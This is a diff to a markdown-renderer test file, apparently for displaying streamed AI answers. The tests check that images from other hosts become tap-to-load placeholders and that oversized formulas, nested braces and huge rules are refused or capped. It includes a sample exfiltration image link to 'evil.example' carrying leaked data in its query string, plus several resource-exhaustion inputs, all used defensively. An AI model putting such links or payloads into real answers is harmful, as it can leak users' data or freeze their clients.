@@ -1,11 +1,14 @@
 // @vitest-environment jsdom
-import { cleanup, render } from '@testing-library/react';
+import { act, cleanup, render } from '@testing-library/react';
 import { afterEach, beforeEach, describe, expect, it } from 'vitest';
 import { installPlatform } from '../../platform/ports/platform';
 import { createMemoryPlatform, type MemoryPlatform } from '../../platform/memory/memory_platform';
 import { cleanFormula } from './clean_formula';
 import { isMathEnabled } from './math_enabled';
-import { TypewriterMarkdown } from './typewriter_markdown';
+import { TypewriterMarkdown, typewriterRepaintMs } from './typewriter_markdown';
+import { findPinyinTags } from './pinyin_inline_syntax';
+import { markdownBlocks } from './markdown_blocks';
+import fc from 'fast-check';
 
 let p: MemoryPlatform;
 beforeEach(() => {
@@ -135,15 +138,92 @@ describe('outside input', () => {
     for (const img of c.querySelectorAll('img')) expect(img.getAttribute('src') ?? '').toMatch(/^https?:/);
   });
 
-  it('keeps http(s) links and images, opening links outside the app', () => {
-    const c = show('[site](https://example.com/a) ![pic](http://example.com/p.png)');
+  it('keeps http(s) links and images of the app server, opening links outside the app', () => {
+    const c = show('[site](https://example.com/a) ![pic](http://127.0.0.1:0/p.png)');
     const a = c.querySelector('a');
     expect(a?.getAttribute('href')).toBe('https://example.com/a');
     expect(a?.getAttribute('rel')).toBe('noopener noreferrer');
-    expect(c.querySelector('img')?.getAttribute('src')).toBe('http://example.com/p.png');
+    expect(c.querySelector('img')?.getAttribute('src')).toBe('http://127.0.0.1:0/p.png');
+  });
+
+  it('shows an image of another host as a placeholder naming the host, loaded only on tap', () => {
+    const c = show('![secret](https://evil.example/p.png?q=leak)');
+    expect(c.querySelector('img')).toBeNull();
+    const placeholder = c.querySelector<HTMLButtonElement>('[data-testid="image-placeholder"]')!;
+    expect(placeholder.textContent).toContain('evil.example');
+    act(() => placeholder.click());
+    expect(c.querySelector('img')?.getAttribute('src')).toBe('https://evil.example/p.png?q=leak');
+  });
+
+  it('scrolls a wide table inside its own box', () => {
+    const row = (cell: string) => `|${Array.from({ length: 40 }, () => cell).join('|')}|`;
+    const c = show([row('h'), row('-'), row('v')].join('\n'));
+    const table = c.querySelector('table')!;
+    expect(table.parentElement?.style.overflowX).toBe('auto');
+    expect(table.querySelectorAll('th')).toHaveLength(40);
   });
 
   it('shows raw HTML as text', () => {
     expect(show('<b>bold</b>').textContent).toContain('<b>bold</b>');
+  });
+});
+
+describe('hostile answers', () => {
+  it('finds pinyin tags exactly where the tag pattern does, in one pass', () => {
+    const reference = (text: string) => [...text.matchAll(/\[PY:([^|]+)\|([^\]]+)\]/g)].map((m) => [m.index, m[1], m[2]]);
+    fc.assert(
+      fc.property(fc.array(fc.constantFrom('[PY:', '|', ']', 'a', '[', 'P'), { maxLength: 30 }), (parts) => {
+        const text = parts.join('');
+        expect(findPinyinTags(text).map((t) => [t.at, t.pinyin, t.characters])).toEqual(reference(text));
+      }),
+    );
+    expect(findPinyinTags('[PY:'.repeat(20000) + '|]')).toEqual([]);
+  });
+
+  it.each([
+    ['nested braces', `$${'{'.repeat(200)}x${'}'.repeat(200)}$`],
+    ['an over-long formula', `$${'x+'.repeat(3000)}x$`],
+  ])('shows %s as text instead of typesetting it', (_name, text) => {
+    const c = show(text);
+    expect(c.querySelector('.katex')).toBeNull();
+    expect(p.printed.some((l) => l.startsWith('[Math] formula too large to typeset'))).toBe(true);
+  });
+
+  it('caps the size of a rule', () => {
+    const c = show('$\\rule{1em}{100000em}$');
+    const rule = c.querySelector<HTMLElement>('.rule');
+    expect(rule).not.toBeNull();
+    expect(parseFloat(rule!.style.borderTopWidth || rule!.style.height || '0')).toBeLessThanOrEqual(10);
+  });
+
+  it('repaints a streaming answer at most once per interval, always ending on the latest text', async () => {
+    const view = render(<TypewriterMarkdown text="one" />);
+    view.rerender(<TypewriterMarkdown text="one two" />);
+    view.rerender(<TypewriterMarkdown text="one two three" />);
+    expect(view.container.textContent).toBe('one');
+    await act(() => p.clock.advance(typewriterRepaintMs));
+    expect(view.container.textContent).toBe('one two three');
+  });
+});
+
+describe('markdown blocks', () => {
+  it.each([
+    ['a\n\nb\n', ['a\n\n', 'b\n']],
+    ['```\ncode\n\nmore\n```\n\nafter', ['```\ncode\n\nmore\n```\n\n', 'after']],
+    ['~~~~\n```\n\n~~~~\nx', ['~~~~\n```\n\n~~~~\nx']],
+    ['', ['']],
+    ['one\ntwo\n\n\n', ['one\ntwo\n\n\n']],
+  ])('%j splits into %j', (text, blocks) => {
+    expect(markdownBlocks(text)).toEqual(blocks);
+    expect(markdownBlocks(text).join('')).toBe(text);
+  });
+});
+
+describe('lazy boundary', () => {
+  it('shows the plain text until the renderer has loaded, then the rendered answer', async () => {
+    const { LazyTypewriterMarkdown } = await import('./lazy_typewriter_markdown');
+    const view = render(<LazyTypewriterMarkdown text="**bold**" />);
+    expect(view.container.textContent).toBe('**bold**');
+    await view.findByText('bold', { selector: 'strong' });
   });
 });
